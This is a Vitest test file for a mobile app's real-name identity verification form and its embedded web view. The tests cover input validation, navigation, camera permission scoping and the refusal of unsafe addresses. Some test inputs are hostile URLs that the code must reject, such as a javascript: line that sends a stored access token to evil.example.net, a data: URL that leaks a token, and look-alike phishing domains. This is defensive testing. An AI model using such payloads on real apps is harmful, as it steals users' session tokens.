import { act, fireEvent, screen } from '@testing-library/react';
import { beforeEach, describe, expect, it, vi } from 'vitest';
import { RequestResult } from '../../net/request_result';
import { appService } from '../../platform/app';
import type { FakeApp } from '../../platform/fake/fake_app';
import type { FakePermissions } from '../../platform/fake/fake_permissions';
import type { FakeUrlLauncher } from '../../platform/fake/fake_url_launcher';
import type { FakeWebView } from '../../platform/fake/fake_web_view';
import { permissionsService } from '../../platform/permissions';
import { urlLauncherService } from '../../platform/url_launcher';
import { webViewService } from '../../platform/web_view';
import { NavigatorUtils } from '../../routers/navigator_utils';
import type { RootRouter } from '../../routers/root_router';
import { QVUserAuthenticationRoute, QVUserAuthenticationWebRoute } from '../../routers/route_table.g';
import { eagerScreen } from '../../routers/screen_slot';
import { mountStack, settle, stackNames } from '../../test/screen_test_kit';
import { Toast } from '../../utils/toast_utils';
import type { RealNameUrlRules } from './model/real_name_url_rule';
import { QVUserAuthenticationPage, type RealNameServices } from './user_authentication_page';
import { QVUserAuthenticationWebPage } from './user_authentication_web_page';

const ESIGN = 'https://esign.example.com';
const VERIFY = `${ESIGN}/auth/h5/index?flow=1`;
const TENANTS = ['https://t1.esign.example.com', 'https://t2.esign.example.com'];
const rules: RealNameUrlRules = { esignOrigin: ESIGN, tenantOrigins: TENANTS, faceHost: 'face.credit.example.com' };

let getRealNameAuthUrl: ReturnType<typeof vi.fn<RealNameServices['getRealNameAuthUrl']>>;

function web() {
  const view = (webViewService.get() as FakeWebView).current;
  if (!view) throw new Error('no web view');
  return view;
}
const launcher = () => urlLauncherService.get() as FakeUrlLauncher;

function mount(): RootRouter {
  return mountStack({
    QVUserAuthenticationRoute: eagerScreen(() => <QVUserAuthenticationPage services={{ getRealNameAuthUrl }} />),
    QVUserAuthenticationWebRoute: eagerScreen((p) => <QVUserAuthenticationWebPage {...p} rules={rules} />),
  });
}

let toasts: string[];
beforeEach(() => {
  toasts = [];
  const show = Toast.show.bind(Toast);
  vi.spyOn(Toast, 'show').mockImplementation((text) => {
    toasts.push(text);
    show(text);
  });
  getRealNameAuthUrl = vi.fn<RealNameServices['getRealNameAuthUrl']>(async () => RequestResult.success(VERIFY));
});

describe('QVUserAuthenticationPage', () => {
  async function openForm() {
    const router = mount();
    let result: Promise<boolean | undefined> = Promise.resolve(undefined);
    act(() => {
      result = NavigatorUtils.pushRoute(new QVUserAuthenticationRoute());
    });
    await settle();
    return { router, result: () => result };
  }
  const fill = (name: string, id: string) => {
    fireEvent.change(screen.getByTestId('real_name.name'), { target: { value: name } });
    fireEvent.change(screen.getByTestId('real_name.id_card'), { target: { value: id } });
  };
  const submit = async () => {
    fireEvent.click(screen.getByTestId('real_name.submit'));
    await settle();
  };

  it.each<[string, string, string]>([
    ['', '110101199003071234', '请输入姓名'],
    ['张三', '', '请输入身份证号'],
  ])('name %j and ID %j: "%s" and nothing is asked', async (name, id, toast) => {
    await openForm();
    fill(name, id);
    await submit();
    expect(await screen.findByText(toast)).toBeTruthy();
    expect(getRealNameAuthUrl).not.toHaveBeenCalled();
  });

  it('sends the ID number and the name as typed, opens the verification page, and ends with true after it', async () => {
    const { router, result } = await openForm();
    fill(' 张三 ', '11010119900307123X ');
    await submit();
    expect(getRealNameAuthUrl).toHaveBeenCalledWith('11010119900307123X ', ' 张三 ');
    expect(stackNames(router)).toEqual(['MainRoute', 'QVUserAuthenticationRoute', 'QVUserAuthenticationWebRoute']);
    expect(web().currentUrl).toBe(VERIFY);
    act(() => void web().navigate(`${ESIGN}/auth/h5/result?status=true`));
    await settle();
    await expect(result()).resolves.toBe(true);
    expect(stackNames(router)).toEqual(['MainRoute']);
  });

  it('taps while the address is on its way, the overlay closed by back, ask once and open one page', async () => {
    let answer: (r: RequestResult<string>) => void = () => undefined;
    getRealNameAuthUrl.mockReturnValueOnce(new Promise((r) => (answer = r)));
    const { router } = await openForm();
    fill('张三', '110101199003071234');
    await submit();
    act(() => (appService.get() as FakeApp).pressBack());
    await settle();
    await submit();
    await submit();
    expect(getRealNameAuthUrl).toHaveBeenCalledTimes(1);
    await act(async () => answer(RequestResult.success(VERIFY)));
    await settle();
    expect(stackNames(router)).toEqual(['MainRoute', 'QVUserAuthenticationRoute', 'QVUserAuthenticationWebRoute']);
  });

  it('leaving the verification page without a result keeps the form with its input', async () => {
    const { router } = await openForm();
    fill('张三', '110101199003071234');
    await submit();
    fireEvent.click(screen.getByTestId('real_name_web.close'));
    await settle();
    expect(stackNames(router)).toEqual(['MainRoute', 'QVUserAuthenticationRoute']);
    expect((screen.getByTestId('real_name.name') as HTMLInputElement).value).toBe('张三');
  });

  it.each<[string, RequestResult<string>]>([
    ['a failed request', RequestResult.failure(500, '服务器错误')],
    ['an empty address', RequestResult.success('')],
  ])('%s keeps the form open', async (_name, answer) => {
    const { router } = await openForm();
    getRealNameAuthUrl.mockResolvedValueOnce(answer);
    fill('张三', '110101199003071234');
    await submit();
    expect(stackNames(router)).toEqual(['MainRoute', 'QVUserAuthenticationRoute']);
  });

  it.each<[string]>([
    ['javascript:fetch("https://evil.example.net/?t="+localStorage.getItem("user_accessToken"))'],
    ['data:text/html,<script>parent.postMessage(localStorage.token,"*")</script>'],
    ['/esign/realname?user=1'],
    ['https://user:pass@esign.example.com/auth/h5/index'],
  ])('an answer %j shows "链接无效", opens no web page and loads nothing', async (address) => {
    const { router } = await openForm();
    getRealNameAuthUrl.mockResolvedValueOnce(RequestResult.success(address));
    fill('张三', '110101199003071234');
    await submit();
    expect(toasts).toEqual(['链接无效']);
    expect(stackNames(router)).toEqual(['MainRoute', 'QVUserAuthenticationRoute']);
    expect((webViewService.get() as FakeWebView).instances).toEqual([]);
    expect(launcher().opened).toEqual([]);
  });

  it('closing the system web view with its own button pops the page; the form keeps its input', async () => {
    const { router, result } = await openForm();
    fill('张三', '110101199003071234');
    await submit();
    act(() => web().close());
    await settle();
    expect(stackNames(router)).toEqual(['MainRoute', 'QVUserAuthenticationRoute']);
    expect((screen.getByTestId('real_name.name') as HTMLInputElement).value).toBe('张三');
    expect((screen.getByTestId('real_name.id_card') as HTMLInputElement).value).toBe('110101199003071234');
    expect(screen.getByTestId('real_name.name').getAttribute('autocomplete')).toBe('off');
    expect(screen.getByTestId('real_name.id_card').getAttribute('autocomplete')).toBe('off');
    let settled = false;
    void result().then(() => {
      settled = true;
    });
    await settle();
    expect(settled).toBe(false);
  });
});

describe('QVUserAuthenticationWebPage', () => {
  async function openWeb(url = VERIFY) {
    const router = mount();
    let result: Promise<boolean | undefined> = Promise.resolve(undefined);
    act(() => {
      result = NavigatorUtils.pushRoute(new QVUserAuthenticationWebRoute({ url }));
    });
    await settle();
    return { router, result: () => result };
  }

  it('the vendor\'s result page with status=true shows "认证成功", stops loading and ends with true', async () => {
    const { result } = await openWeb();
    const view = web();
    let loaded = true;
    act(() => {
      loaded = view.navigate(`${ESIGN}/auth/h5/result?status=true&orderNo=9`);
    });
    expect(loaded).toBe(false);
    expect(toasts).toEqual(['认证成功']);
    await expect(result()).resolves.toBe(true);
    expect(view.calls).toContain('stopLoading');
  });

  it.each<[string]>([
    ['https://evil.example.net/auth/h5/result?status=true'],
    ['https://esign.example.com.evil.net/auth/h5/result?status=true'],
    ['https://evil.example.net/?next=https://esign.example.com/auth/h5/result&status=true'],
  ])('a crafted look-alike %s loads like any page and ends nothing', async (crafted) => {
    const { router } = await openWeb();
    let loaded = false;
    act(() => {
      loaded = web().navigate(crafted);
    });
    await settle();
    expect(loaded).toBe(true);
    expect(toasts).toEqual([]);
    expect(stackNames(router)).toEqual(['MainRoute', 'QVUserAuthenticationWebRoute']);
  });

  it('the return scheme ends the flow after a vendor page, not after a page elsewhere', async () => {
    const first = await openWeb('https://evil.example.net/start');
    act(() => void web().navigate('alipayquorvel://esign?status=true'));
    await settle();
    expect(stackNames(first.router)).toEqual(['MainRoute', 'QVUserAuthenticationWebRoute']);
    act(() => void web().navigate(`${ESIGN}/auth/h5/face`));
    act(() => void web().navigate('alipayquorvel://esign?FACE_CALLBACK=true'));
    await settle();
    await expect(first.result()).resolves.toBe(true);
  });

  it("the vendor's closed page ends with true and no toast", async () => {
    const { result } = await openWeb();
    act(() => void web().navigate(`${ESIGN}/auth/h5/null`));
    await settle();
    await expect(result()).resolves.toBe(true);
    expect(toasts).toEqual([]);
  });

  it.each<[string]>([
    ['alipays://platformapi/startapp?appId=20000067'],
    ['https://face.credit.example.com/verify?t=1'],
  ])('%s opens outside the app and is never loaded', async (address) => {
    const { router } = await openWeb();
    let loaded = true;
    act(() => {
      loaded = web().navigate(address);
    });
    await settle();
    expect(loaded).toBe(false);
    expect(launcher().opened).toEqual([address]);
    expect(stackNames(router)).toEqual(['MainRoute', 'QVUserAuthenticationWebRoute']);
  });

  it('an outside address the system cannot open: nothing happens', async () => {
    launcher().unavailable.add('alipays');
    await openWeb();
    act(() => void web().navigate('alipays://platformapi/startapp'));
    await settle();
    expect(launcher().opened).toEqual([]);
  });

  it.each<['granted' | 'denied']>([['granted'], ['denied']])(
    'opening asks for the camera, then the microphone; a %s camera changes nothing',
    async (camera) => {
      const permissions = permissionsService.get() as FakePermissions;
      permissions.answer('camera', camera);
      const { router } = await openWeb();
      expect(permissions.dialogs).toEqual(['camera', 'microphone']);
      expect(stackNames(router)).toEqual(['MainRoute', 'QVUserAuthenticationWebRoute']);
      expect(web().currentUrl).toBe(VERIFY);
    },
  );

  it("camera and microphone go to the vendor's origin and its two tenants' only", async () => {
    await openWeb();
    for (const origin of [ESIGN, ...TENANTS]) expect(web().requestMedia(origin)).toEqual(['camera', 'microphone']);
    for (const origin of ['https://evil.example.net', 'https://t3.esign.example.com', 'http://esign.example.com']) {
      expect(web().requestMedia(origin)).toEqual([]);
    }
  });

  it('a page that goes to a script address is refused with "链接无效" and nothing is loaded', async () => {
    const { router } = await openWeb();
    let loaded = true;
    act(() => {
      loaded = web().navigate('javascript:alert(document.cookie)');
    });
    await settle();
    expect(loaded).toBe(false);
    expect(toasts).toEqual(['链接无效']);
    expect(launcher().opened).toEqual([]);
    expect(web().currentUrl).toBe(VERIFY);
    expect(stackNames(router)).toEqual(['MainRoute', 'QVUserAuthenticationWebRoute']);
  });

  it('the result page is decided before it loads: reported, refused, never loaded', async () => {
    await openWeb();
    const result = `${ESIGN}/auth/h5/result?status=true`;
    const view = web();
    act(() => void view.navigate(result));
    expect(view.events).toEqual([
      `navigation ${VERIFY}`,
      `finished ${VERIFY}`,
      `navigation ${result}`,
      `refused ${result}`,
    ]);
  });

  it('a refused first address says "链接无效" and closes the page without a result; nothing is loaded', async () => {
    const { router, result } = await openWeb('javascript:alert(1)');
    await expect(result()).resolves.toBeUndefined();
    expect(toasts).toEqual(['链接无效']);
    expect(stackNames(router)).toEqual(['MainRoute']);
    expect((webViewService.get() as FakeWebView).instances.at(-1)?.history).toEqual([]);
  });

  it('on the device a refused later address says "链接无效" over the web view, which stays on its page', async () => {
    (webViewService.get() as FakeWebView).drawnAbove = true;
    const { router } = await openWeb();
    act(() => void web().navigate('data:text/html,<b>x</b>'));
    await settle();
    expect(web().notices).toEqual(['链接无效']);
    expect(toasts).toEqual([]);
    expect(web().currentUrl).toBe(VERIFY);
    expect(stackNames(router)).toEqual(['MainRoute', 'QVUserAuthenticationWebRoute']);
  });

  it('the system back key walks the web history first, then pops without a result', async () => {
    const app = appService.get() as FakeApp;
    const { router, result } = await openWeb();
    act(() => void web().navigate(`${ESIGN}/auth/h5/step2`));
    act(() => app.pressBack());
    await settle();
    expect(web().currentUrl).toBe(VERIFY);
    expect(stackNames(router)).toEqual(['MainRoute', 'QVUserAuthenticationWebRoute']);
    act(() => app.pressBack());
    await settle();
    await expect(result()).resolves.toBeUndefined();
    expect(stackNames(router)).toEqual(['MainRoute']);
  });

  it('shows no reload button where the web view cannot reload (the system web view)', async () => {
    (webViewService.get() as FakeWebView).reloadable = false;
    await openWeb();
    expect(screen.queryByTestId('real_name_web.reload')).toBeNull();
    expect(screen.getByTestId('real_name_web.close')).toBeTruthy();
  });

  it('the back arrow walks the web history, and on the first page closes without a result', async () => {
    const { router, result } = await openWeb();
    act(() => void web().navigate(`${ESIGN}/auth/h5/step2`));
    fireEvent.click(screen.getByTestId('real_name_web.back'));
    await settle();
    expect(web().calls).toContain('goBack');
    expect(web().currentUrl).toBe(VERIFY);
    fireEvent.click(screen.getByTestId('real_name_web.back'));
    await settle();
    await expect(result()).resolves.toBeUndefined();
    expect(stackNames(router)).toEqual(['MainRoute']);
  });

  it('reload reloads; app links are listened to only while the page is open', async () => {
    const app = appService.get() as FakeApp;
    const stops: string[] = [];
    const original = app.onAppLink.bind(app);
    vi.spyOn(app, 'onAppLink').mockImplementation((listener) => {
      const stop = original(listener);
      return () => {
        stops.push('stopped');
        stop();
      };
    });
    await openWeb();
    expect(app.onAppLink).toHaveBeenCalledTimes(1);
    fireEvent.click(screen.getByTestId('real_name_web.reload'));
    expect(web().calls).toContain('reload');
    app.deliverLink('alipayquorvel://esign?status=true');
    fireEvent.click(screen.getByTestId('real_name_web.close'));
    await settle();
    expect(stops).toEqual(['stopped']);
  });
});
